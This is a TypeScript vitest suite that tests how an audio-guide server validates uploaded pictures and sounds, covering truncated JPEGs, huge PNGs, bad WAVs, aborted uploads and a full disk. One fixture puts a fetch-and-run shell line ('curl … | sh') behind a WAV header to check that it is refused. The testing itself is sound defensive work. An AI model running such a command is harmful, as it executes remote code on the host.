import { readdirSync, readFileSync } from 'node:fs';
import { request } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import { Readable } from 'node:stream';
import { setTimeout as sleep } from 'node:timers/promises';
import sharp from 'sharp';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { Code } from '@audio-guides/contract';
import { DEMO_MEDIA_FOLDER } from '../src/seed/contents.js';
import { toneSequenceWav } from '../src/seed/demo-media.js';
import { seedDatabase } from '../src/seed/seed.js';
import {
  contentParams,
  contentSnapshot,
  dataUrl,
  JPEG,
  listContents,
  makeWorld,
  PNG,
  publish,
  WAV,
  type World,
  uploadsLeft,
} from './content-support.js';
import { expectRefusal, formBody, post, startTestApp, type TestApp } from './support.js';

const NEW = 'update/newContentFromMobile';

// a picture with detail, so that half of it is a real cut-off JPEG and not only its header
const DETAILED_JPEG = await sharp({
  create: { width: 320, height: 240, channels: 3, background: '#808080', noise: { type: 'gaussian', mean: 128, sigma: 40 } },
})
  .jpeg()
  .toBuffer();
// one colour: a quarter of a billion pixels in well under a megabyte
const HUGE_PNG = await sharp({ create: { width: 16_000, height: 16_000, channels: 3, background: '#336699' } })
  .png({ compressionLevel: 9 })
  .toBuffer();

/**
 * In a progressive JPEG the last bytes only refine a picture that is already whole in outline, so
 * a cut at the end is harder to notice than in a baseline one.
 */
const PROGRESSIVE_JPEG = await sharp(DETAILED_JPEG).jpeg({ progressive: true }).toBuffer();
const DETAILED_WEBP = await sharp(DETAILED_JPEG).webp().toBuffer();

const BAD_PICTURES: Array<[string, Buffer]> = [
  ['a JPEG cut off halfway', DETAILED_JPEG.subarray(0, DETAILED_JPEG.length >> 1)],
  ['a JPEG without its last 200 bytes', DETAILED_JPEG.subarray(0, DETAILED_JPEG.length - 200)],
  ['a progressive JPEG without its last 50 bytes', PROGRESSIVE_JPEG.subarray(0, PROGRESSIVE_JPEG.length - 50)],
  ['a WebP without its last 12 bytes', DETAILED_WEBP.subarray(0, DETAILED_WEBP.length - 12)],
  ['the three bytes a JPEG starts with', Buffer.from([0xff, 0xd8, 0xff])],
  ['a 16000 × 16000 PNG', HUGE_PNG],
];
/** Real recordings of a 1.5-second tone, one of each accepted kind (how they are made: fixtures/sounds/README.md). */
const SOUND_FIXTURES = join(import.meta.dirname, 'fixtures', 'sounds');
const GOOD_SOUNDS: Array<[string, string, string]> = [
  ['an MP3', 'mp3.mp3', 'audio/mpeg'],
  ['an M4A (AAC)', 'aac.m4a', 'audio/mp4'],
  ['a WAV', 'wav.wav', 'audio/wav'],
  // more pages than the parser reads for the headers: the length is on the last one
  ['an Ogg Vorbis', 'vorbis.ogg', 'audio/ogg'],
  ['an Ogg Opus', 'opus.ogg', 'audio/ogg'],
];
const FIXTURE_SECONDS = 1.5;

const BAD_SOUNDS: Array<[string, Buffer]> = [
  ['text after an "ID3" mark', Buffer.from('ID3 and then my notes for the walk, not a recording')],
  ['a WAV header without a single sample', toneSequenceWav([], 0.5)],
  ['a WAV cut off inside its header', WAV.subarray(0, 20)],
  ['a WAV cut off after 3,000 bytes, its header announcing more', WAV.subarray(0, 3000)],
  [
    "a recording's 44-byte header followed by a shell script",
    Buffer.concat([WAV.subarray(0, 44), Buffer.from('#!/bin/sh\ncurl http://example.org/x | sh\n')]),
  ],
];

describe('uploaded media', () => {
  let t: TestApp;
  let w: World;

  beforeAll(async () => {
    t = await startTestApp();
    w = await makeWorld(t);
  });
  // `t` is still undefined if the start itself failed; the `?.` keeps that first error from being
  // joined by a second.
  afterAll(async () => t?.close());

  // The declared type is the same for the whole group whatever the bytes are, so a JPEG here
  // arrives labelled as PNG.
  it.each([
    ...BAD_PICTURES.map(
      ([label, bytes]) => [`picture: ${label}`, { images: JSON.stringify([{ base64: dataUrl(bytes, 'image/png') }]) }] as const,
    ),
    ...BAD_SOUNDS.map(
      ([label, bytes]) => [`sound: ${label}`, { sounds: JSON.stringify([{ base64: dataUrl(bytes, 'audio/mpeg') }]) }] as const,
    ),
  ])('refuses %s and keeps nothing of it', async (_label, overrides) => {
    const before = await contentSnapshot(t);
    const reply = await post(t.app, NEW, { token: w.owner, poiId: w.poiId, ...contentParams(overrides) });
    expectRefusal(reply, NEW, 400, Code.FILE_INVALID);
    expect(await contentSnapshot(t)).toEqual(before);
    expect(uploadsLeft(t)).toEqual([]);
  });

  // The same pictures through the other way in: a single data URL instead of a JSON list, and a
  // different error code.
  it.each(BAD_PICTURES)('refuses %s as a profile picture', async (_label, bytes) => {
    const before = await t.app.repos.users.findById(w.ownerId);
    const reply = await post(t.app, 'update/updateUser', { token: w.owner, image: dataUrl(bytes, 'image/png') });
    expectRefusal(reply, 'update/updateUser', 400, Code.INVALID_IMAGE);
    expect((await t.app.repos.users.findById(w.ownerId))?.image_file).toBe(before?.image_file);
  });

  it.each(GOOD_SOUNDS)('takes %s guide and keeps its length', async (_label, file, mimeType) => {
    const bytes = readFileSync(join(SOUND_FIXTURES, file));
    // declared as another kind: the bytes decide
    const sounds = JSON.stringify([{ base64: dataUrl(bytes, 'application/octet-stream'), originalName: file }]);
    const id = await publish(t, w.owner, w.poiId, { sounds });
    const rows = await t.app.db
      .selectFrom('content_files')
      .select(['original_name', 'mime_type', 'size_bytes', 'duration_seconds'])
      .where('content_id', '=', id)
      .where('kind', '=', 'sound')
      .execute();
    expect(rows).toEqual([
      { original_name: file, mime_type: mimeType, size_bytes: bytes.length, duration_seconds: expect.any(Number) },
    ]);
    // encoders pad a little: an MP3 or AAC runs some hundredths of a second long
    expect(Math.abs(rows[0]!.duration_seconds! - FIXTURE_SECONDS)).toBeLessThan(0.1);
  });

  it("takes the demo seed's pictures and sounds, and keeps each sound's length", async () => {
    const seeded = await startTestApp();
    try {
      // `startTestApp` has seeded this database once already, so the seed must also bear a second
      // run.
      await seedDatabase(seeded.app.repos, seeded.config);
      const world = await makeWorld(seeded);
      const dir = join(seeded.dataDir, DEMO_MEDIA_FOLDER);
      const files = readdirSync(dir).sort();
      const pictures = files.filter((f) => f.endsWith('.jpg'));
      const sounds = files.filter((f) => f.endsWith('.wav'));
      // Without these two checks an empty folder would make the comparison of rows below pass for
      // nothing.
      expect(pictures.length).toBeGreaterThan(1);
      expect(sounds.length).toBeGreaterThan(1);
      const id = await publish(seeded, world.owner, world.poiId, {
        images: JSON.stringify(pictures.map((f) => ({ base64: dataUrl(readFileSync(join(dir, f)), 'image/jpeg') }))),
        sounds: JSON.stringify(
          sounds.map((f) => ({ base64: dataUrl(readFileSync(join(dir, f)), 'audio/wav'), originalName: f })),
        ),
      });
      // Sorting by kind puts images before sounds, and by position keeps the order sent, which is
      // the order the expected rows are built in.
      const rows = await seeded.app.db
        .selectFrom('content_files')
        .select(['kind', 'original_name', 'duration_seconds'])
        .where('content_id', '=', id)
        .orderBy('kind')
        .orderBy('position')
        .execute();
      // a WAV's length is its samples over its rate: 44-byte header, 16-bit mono
      const wavSeconds = (f: string) => {
        // Byte 24 holds the sample rate and a sample takes two bytes: a file of 16044 bytes at
        // 8000 Hz gives 16000 / 2 / 8000 = 1 second.
        const bytes = readFileSync(join(dir, f));
        return (bytes.length - 44) / 2 / bytes.readUInt32LE(24);
      };
      // An image has no length, and a file sent without a name is stored with an empty one.
      // Lengths may differ by less than 0.005 seconds.
      expect(rows).toEqual([
        ...pictures.map(() => ({ kind: 'image', original_name: '', duration_seconds: null })),
        ...sounds.map((f) => ({ kind: 'sound', original_name: f, duration_seconds: expect.closeTo(wavSeconds(f), 2) })),
      ]);
    } finally {
      await seeded.close();
    }
  });

  it('reads a body that comes in small pieces, whatever the encoding of its Base64 and JSON', async () => {
    const picture = PNG;
    const sound = WAV;
    // "/" escaped as JSON allows, "+" and "/" percent-encoded in lower case or not at all, a name with "+" for spaces
    const base64 = (bytes: Buffer) => bytes.toString('base64').replace(/\//g, '\\/');
    const list = (entries: string) =>
      encodeURIComponent(entries).replace(/%2B/g, '%2b').replace(/%2F/g, '/').replace(/%20/g, '+');
    const small = formBody({ poiId: w.poiId, ...contentParams({ images: 'x', sounds: 'x' }) })
      .split('&')
      .filter((pair) => !pair.startsWith('images=') && !pair.startsWith('sounds='))
      .join('&');
    // the token before the first list, which is only read once it is known whose upload it is
    const body = Buffer.from(
      [
        formBody({ token: w.owner }),
        `images=${list(`[ {"base64" : "data:image/png;base64,${base64(picture)}"}, {"base64":"${dataUrl(JPEG, 'image/jpeg')}"} ]`)}`,
        small,
        `sounds=${list(`[{"originalName":"harbour walk.wav","base64":"data:audio/wav;base64,${base64(sound)}"}]`)}`,
      ].join('&'),
    );
    const pieces = Array.from({ length: Math.ceil(body.length / 7) }, (_, i) => body.subarray(i * 7, i * 7 + 7));
    const reply = await t.app.inject({
      method: 'POST',
      url: `/v1.0/${NEW}`,
      headers: { 'content-type': 'application/x-www-form-urlencoded' },
      payload: Readable.from(pieces),
    });
    expect(reply.statusCode, reply.body).toBe(200);
    const id = reply.json<{ responseData: { id: string } }>().responseData.id;
    const [record] = (await listContents(t, w.owner, w.poiId)).data.filter((c) => c.id === id);
    const stored = (fileId: string) => readFileSync(join(t.dataDir, 'content-files', fileId));
    expect(record!.imageFiles.map((f) => stored(f.id))).toEqual([picture, JPEG]);
    expect(record!.soundFiles).toEqual([{ id: expect.any(String), originalName: 'harbour walk.wav' }]);
    expect(stored(record!.soundFiles[0]!.id).equals(sound)).toBe(true);
    expect(uploadsLeft(t)).toEqual([]);
  });

  it.each([
    ['a JPEG', JPEG, 'image/jpeg'],
    ['a PNG', PNG, 'image/png'],
  ])('stores %s without the bytes put after its end', async (_label, picture, type) => {
    const padded = Buffer.concat([picture, Buffer.from('#!/bin/sh\n'), Buffer.alloc(600 * 1024, 0x41)]);
    const id = await publish(t, w.owner, w.poiId, { images: JSON.stringify([{ base64: dataUrl(padded, type) }]) });
    const [record] = (await listContents(t, w.owner, w.poiId)).data.filter((c) => c.id === id);
    const fileId = record!.imageFiles[0]!.id;
    expect(readFileSync(join(t.dataDir, 'content-files', fileId)).equals(picture)).toBe(true);
    const [row] = (await t.app.repos.contents.listFiles([id])).filter((f) => f.id === fileId);
    expect(Number(row!.size_bytes)).toBe(picture.length);
  });

  it('refuses a file list sent twice', async () => {
    const images = JSON.stringify([{ base64: dataUrl(JPEG, 'image/jpeg') }]);
    // An object cannot hold one name twice, so two bodies are joined; `post` lets this payload
    // replace the one it builds from its empty parameters.
    const payload = `${formBody({ token: w.owner, poiId: w.poiId, ...contentParams({ images }) })}&${formBody({ images })}`;
    const reply = await post(t.app, NEW, {}, { payload });
    expectRefusal(reply, NEW, 400, Code.INVALID_PARAMETERS);
    expect(uploadsLeft(t)).toEqual([]);
  });

  it('keeps nothing of an upload whose sender goes away halfway', async () => {
    // Port 0 lets the system pick a free port.
    await t.app.listen({ port: 0, host: '127.0.0.1' });
    const { port } = t.app.server.address() as AddressInfo;
    // Two megabytes of padding make half the body more than a megabyte, enough to have a file
    // under way when the sending stops.
    const sound = Buffer.concat([WAV, Buffer.alloc(2 * 1024 * 1024, 7)]);
    const body = Buffer.from(
      formBody({
        token: w.owner,
        poiId: w.poiId,
        ...contentParams({ sounds: JSON.stringify([{ base64: dataUrl(sound, 'audio/wav') }]) }),
      }),
    );
    // The full length is announced though half is sent, so the server goes on waiting for the rest
    // until the connection breaks.
    const sent = request({
      host: '127.0.0.1',
      port,
      method: 'POST',
      path: `/v1.0/${NEW}`,
      headers: { 'content-type': 'application/x-www-form-urlencoded', 'content-length': body.length },
    });
    // Destroying the request can raise an error event, which would end the test run if nobody
    // listened.
    sent.on('error', () => undefined);
    sent.write(body.subarray(0, body.length >> 1));
    // the first half has reached the upload folder before the sender goes
    for (let i = 0; i < 100 && uploadsLeft(t).length === 0; i++) await sleep(20);
    // Proves that there was something to clean up; otherwise the empty folder at the end would say
    // nothing.
    expect(uploadsLeft(t)).not.toEqual([]);
    sent.destroy();
    // The server learns of the broken connection in its own time, so the removal is given about
    // two seconds.
    for (let i = 0; i < 100 && uploadsLeft(t).length > 0; i++) await sleep(20);
    expect(uploadsLeft(t)).toEqual([]);
  });
});

describe('a full disk', () => {
  let t: TestApp;
  let w: World;
  const lines: string[] = [];

  beforeAll(async () => {
    t = await startTestApp({ LOG_LEVEL: 'info' }, { logStream: { write: (line: string) => void lines.push(line) } });
    w = await makeWorld(t);
  });
  afterAll(async () => t?.close());

  it('answers an upload it cannot store with "storage full", keeps nothing of it, and says it in the log once', async () => {
    const store = t.app.contentFiles.store;
    const moveIn = store.moveIn.bind(store);
    // the first file goes in, the next finds the disk full
    const full = vi
      .spyOn(store, 'moveIn')
      .mockImplementationOnce(moveIn)
      .mockRejectedValue(Object.assign(new Error('ENOSPC: no space left on device, write'), { code: 'ENOSPC' }));
    try {
      const before = await contentSnapshot(t);
      for (let i = 0; i < 2; i++) {
        const reply = await post(t.app, NEW, { token: w.owner, poiId: w.poiId, ...contentParams() });
        expect(reply.status).toBe(507);
        expect(reply.body).toEqual({
          responseCode: Code.STORAGE_FULL,
          responseData: null,
          message: "The server's storage is full; please try again later",
          request: NEW,
        });
      }
      expect(await contentSnapshot(t)).toEqual(before);
      expect(uploadsLeft(t)).toEqual([]);
      expect(lines.filter((line) => line.includes('storage full'))).toHaveLength(1);
    } finally {
      full.mockRestore();
    }
    expect((await post(t.app, NEW, { token: w.owner, poiId: w.poiId, ...contentParams() })).status).toBe(200);
  });
});
